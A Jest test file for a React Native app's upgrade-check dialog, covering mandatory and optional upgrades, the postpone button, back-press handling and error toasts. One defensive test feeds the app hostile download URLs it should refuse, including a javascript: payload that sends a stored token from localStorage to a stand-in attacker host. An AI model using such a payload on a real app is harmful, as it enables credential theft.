import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';

import { C } from '@/contract';
import { installBackPress } from '@/test/backPress';
import { answerOf, fakeBackend, ok, recordOf, sent, type WireRecord } from '@/test/fakeBackend';
import { renderApp } from '@/test/renderScreen';
import { HttpRequest } from '@/utils/http/httpRequest';
import { freshStore } from '@/test/store';

/**
 * Jest hoists jest.mock above the imports and lets its factory refer to outer variables only when
 * their names start with "mock". The arrow in openExternal reads this constant at call time, since
 * the factory can run before the constant is set.
 */
const mockOpenExternal = jest.fn(async (_url: string) => true);
jest.mock('@/platform/launcher', () => ({
  launcher: {
    openExternal: (url: string) => mockOpenExternal(url),
    dial: async () => true,
    openAppSettings: async () => true,
  },
}));

beforeEach(async () => {
  // Consent given earlier, so only the upgrade dialog can appear.
  await freshStore({ consented: true });
  // Clears the recorded calls but keeps the implementation that resolves to true; the refusal
  // tests rely on an empty call list.
  mockOpenExternal.mockClear();
});
afterEach(() => {
  HttpRequest.resetTransport();
  jest.restoreAllMocks();
});

/** An upgrade offer: optional, with a notice and a download address. */
const record = (over: WireRecord<(typeof C)['100020']>) =>
  recordOf(C['100020'], {
    upgrade: 't',
    upgrade_notice: '修复了若干问题',
    enforce: '',
    upgrade_url: 'http://dl.example/cda.apk',
    ...over,
  });

describe('upgrade check at start', () => {
  it('sends the installed version and the platform type', async () => {
    const be = fakeBackend().on(C['100020'], ok([]));
    await renderApp();
    await waitFor(() => expect(be.callsTo(C['100020'])).toHaveLength(1));
    expect(be.lastParams(C['100020'])).toEqual(
      sent(C['100020'], { app_version: expect.any(String), app_type: '2' }),
    );
  });

  it.each([
    [
      'upgrade "f", enforce "t": mandatory, no way to postpone',
      { upgrade: 'f', enforce: 't' },
      false,
    ],
    ['upgrade "t", enforce "": both buttons', { upgrade: 't', enforce: '' }, true],
  ])('%s', async (_name, over, canPostpone) => {
    fakeBackend().on(C['100020'], ok([record(over)]));
    await renderApp();
    expect(await screen.findByText('发现新版本')).toBeTruthy();
    expect(screen.getByText('修复了若干问题')).toBeTruthy();
    expect(screen.getByText('更新')).toBeTruthy();
    expect(screen.queryByText('暂不更新') !== null).toBe(canPostpone);
  });

  it.each([
    ['an empty data list', answerOf(C['100020'], [])],
    ['no data at all', answerOf(C['100020'])],
    ['neither flag set', answerOf(C['100020'], [record({ upgrade: 'f', enforce: 'f' })])],
  ])('shows nothing for %s', async (_name, answer) => {
    const be = fakeBackend().on(C['100020'], answer);
    await renderApp();
    await waitFor(() => expect(be.callsTo(C['100020'])).toHaveLength(1));
    await act(async () => new Promise((r) => setTimeout(r, 100)));
    expect(screen.queryByText('发现新版本')).toBeNull();
  });

  it('"更新" opens the address outside the app and the dialog stays', async () => {
    fakeBackend().on(C['100020'], ok([record({ enforce: 't' })]));
    await renderApp();
    fireEvent.press(await screen.findByText('更新'));
    expect(mockOpenExternal).toHaveBeenCalledWith('http://dl.example/cda.apk');
    await act(async () => new Promise((r) => setTimeout(r, 50)));
    expect(screen.getByText('发现新版本')).toBeTruthy();
  });

  it.each([
    ['a script', 'javascript:fetch("//evil.example/?"+localStorage.token)'],
    ['an Android intent', 'intent://install#Intent;scheme=market;end'],
    ['a local file', 'file:///sdcard/cda.apk'],
  ])('"更新" with %s address refuses it and opens nothing', async (_n, url) => {
    fakeBackend().on(C['100020'], ok([record({ upgrade_url: url })]));
    await renderApp();
    fireEvent.press(await screen.findByText('更新'));
    expect(await screen.findByText('文档地址无效')).toBeTruthy();
    expect(mockOpenExternal).not.toHaveBeenCalled();
    expect(screen.getByText('发现新版本')).toBeTruthy();
  });

  it('"暂不更新" closes it; a tap on the barrier does not', async () => {
    fakeBackend().on(C['100020'], ok([record({})]));
    await renderApp();
    await screen.findByText('发现新版本');
    fireEvent.press(screen.getByTestId('dialog-barrier'));
    expect(screen.getByText('发现新版本')).toBeTruthy();
    fireEvent.press(screen.getByText('暂不更新'));
    await waitFor(() => expect(screen.queryByText('发现新版本')).toBeNull());
  });

  it.each([
    ['mandatory', 't'],
    ['optional', ''],
  ])(
    'the %s dialog stays through the system back and a tap on the barrier',
    async (_n, enforce) => {
      const { pressBack } = installBackPress();
      fakeBackend().on(C['100020'], ok([record({ enforce })]));
      await renderApp();
      await screen.findByText('发现新版本');
      let handled = false;
      act(() => {
        handled = pressBack();
      });
      fireEvent.press(screen.getByTestId('dialog-barrier'));
      await act(async () => new Promise((r) => setTimeout(r, 50)));
      expect(handled).toBe(true);
      expect(screen.getByText('发现新版本')).toBeTruthy();
    },
  );

  it('a failed check shows the client toast and no dialog', async () => {
    fakeBackend().on(C['100020'], { errorNo: 1, errorInfo: '服务繁忙' });
    await renderApp();
    expect(await screen.findByText('服务繁忙')).toBeTruthy();
    expect(screen.queryByText('发现新版本')).toBeNull();
  });
});
